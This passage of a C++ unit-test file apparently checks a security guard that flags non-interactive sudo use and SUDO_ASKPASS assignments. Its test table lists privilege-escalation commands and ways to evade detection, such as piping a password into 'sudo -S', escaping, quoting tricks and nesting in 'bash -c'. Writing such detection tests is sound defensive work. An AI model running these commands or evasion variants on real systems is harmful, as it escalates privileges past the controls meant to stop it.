        for (char c : inner) quoted += (c == '\'') ? std::string("'\\''") : std::string(1, c);
        quoted += "'";
        inner = "bash -c " + quoted;
    }
    return inner;
}

TEST(PrivilegeDetection, DepthLimit) {
    EXPECT_EQ(find_privilege_command(nest_in_bash("sudo ls", 4)), std::optional<std::string_view>("sudo"));
    EXPECT_EQ(find_privilege_command(nest_in_bash("sudo ls", 5)), std::nullopt);
    EXPECT_TRUE(check_sudo_injection(read_command_line(nest_in_bash("sudo -S ls", 4))).is_blocked());
    EXPECT_TRUE(check_sudo_injection(read_command_line(nest_in_bash("sudo -S ls", 5))).is_allowed());
}

TEST(SudoGuard, VerdictTable) {
    const std::pair<std::string, std::string> cases[] = {
        {"echo pw | sudo -S apt-get update", kNonInteractiveSudo},
        {"sudo --stdin ls", kNonInteractiveSudo},
        {"sudo -A ls", kNonInteractiveSudo},
        {"sudo --askpass ls", kNonInteractiveSudo},
        {"sudo -kS ls", kNonInteractiveSudo},
        {"sudo -uSam ls", kNonInteractiveSudo},
        {"sudo -u Sam ls", ""},
        {"sudo -s", ""},
        {"sudo -i", ""},
        {"sudo ls", ""},
        {"SUDO_ASKPASS=/tmp/pw.sh sudo -k ls", kAskpass},
        {"env sudo_askpass=x ls", kAskpass},
        {"export SUDO_ASKPASS=/tmp/pw.sh", kAskpass},
        {"export -n FOO SUDO_ASKPASS=x", kAskpass},
        {"strace -E SUDO_ASKPASS=x ls", kAskpass},
        {"sudo env SUDO_ASKPASS=x ls", kAskpass},
        {"SUDO_ASKPASSX=1 ls", ""},
        {"bash -c 'sudo -S ls'", kNonInteractiveSudo},
        {"echo $(sudo -S id)", kNonInteractiveSudo},
        {"cmd /c sudo -S ls", kNonInteractiveSudo},
        {"eval true; sudo -S ls", kNonInteractiveSudo},
        {"sudo -- -S", ""},
        {"doas ls", ""},
        {"su -c x", ""},
        {"sudo nice -n 5 sudo -S ls", kNonInteractiveSudo},
        {"s\\udo -S ls", kNonInteractiveSudo},
        {"sudo $'-S' ls", kNonInteractiveSudo},
        {"O=-A; sudo $O ls", kNonInteractiveSudo},
        {"exec env 'SUDO_ASKPASS=x' sudo -k ls", kAskpass},
    };
    for (const auto& [cmd, expected] : cases) {
        SCOPED_TRACE(cmd);
        EXPECT_EQ(check_sudo_injection(read_command_line(cmd)).message(), expected);
        // The guard is the last rule of the command policy.
        EXPECT_EQ(rule_text(check_command_policy(cmd, false)), expected);
    }
    EXPECT_TRUE(is_sudo_askpass_assignment("Sudo_AskPass=x"));
    EXPECT_FALSE(is_sudo_askpass_assignment("SUDO_ASKPASS"));
    EXPECT_FALSE(is_sudo_askpass_assignment("-SUDO_ASKPASS=x"));
}

// Thousands of unclosed openers once took seconds each; the reading walks
// them in one pass, and the verdict is the one a few of them get.
TEST(CommandPolicy, UnclosedOpenersInBulk) {
    for (std::string_view opener : {"$(", "<(", ">(", "\\`", "`"}) {
        std::string few = "sudo ", many = "sudo ";
        for (int k = 0; k < 3; ++k) few += opener;
        for (int k = 0; k < 20000; ++k) many += opener;
        EXPECT_EQ(check_command_policy(many, true).is_blocked(), check_command_policy(few, true).is_blocked())
            << opener;
    }
}

TEST(ShellScanners, WordHelpers) {
    EXPECT_EQ(normalize_command_word("!(/usr/bin/SUDO.EXE"), "sudo");
    EXPECT_EQ(normalize_command_word("C:\\Tools\\Run.Bat"), "run");
    EXPECT_TRUE(is_env_assignment("A_1=x"));
    EXPECT_FALSE(is_env_assignment("=x"));
    EXPECT_FALSE(is_env_assignment("a-b=x"));
}

}  // namespace
}  // namespace brenwick::security
